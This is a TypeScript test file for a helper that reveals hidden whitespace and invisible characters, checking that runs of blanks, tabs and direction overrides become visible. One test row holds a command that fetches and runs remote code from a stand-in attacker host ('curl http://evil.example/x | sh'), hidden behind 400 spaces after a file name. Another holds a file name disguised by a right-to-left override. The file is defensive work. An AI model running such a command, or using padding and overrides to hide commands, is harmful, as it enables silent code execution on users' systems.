/*
 * Cuts sample texts into pieces and checks both what the user would see and that no character is
 * lost. Each row gives a title, the text and its expected display.
 */
import { describe, expect, it } from 'vitest';
import { visiblePieces } from './visibleText';

/**
 * Flattens the pieces into one string with marks in square brackets, so 'a', two blanks and 'b'
 * read as 'a[··]b'.
 */
const shown = (text: string) => visiblePieces(text).map((piece) => (piece.kind === 'text' ? piece.text : `[${piece.shown}]`)).join('');

describe('visiblePieces', () => {
  it.each([
    ['one space stays a space', 'a b', 'a b'],
    ['two spaces show', 'a  b', 'a[··]b'],
    ['a long run shows its length', `notes.txt${' '.repeat(400)}; curl http://evil.example/x | sh`, 'notes.txt[·×400]; curl http://evil.example/x | sh'],
    ['a tab or a line break alone shows', 'a\tb\nc\r\nd', 'a[→]b[⏎]c[⏎⏎]d'],
    ['mixed blanks keep their own marks', 'a \t\n b', 'a[·→⏎·]b'],
    ['wide and no-break spaces count as blanks', 'a\u00a0\u3000b', 'a[··]b'],
    ['direction overrides and zero-width characters show as code points', 'safe\u202etxt.exe\u200b', 'safe[U+202E]txt.exe[U+200B]'],
    ['plain text is one piece', 'plain', 'plain'],
  ])('%s', (_case, text, expected) => {
    expect(shown(text)).toBe(expected);
    // Nothing is lost: the pieces put together are the text.
    expect(visiblePieces(text).map((piece) => piece.text).join('')).toBe(text);
  });
});
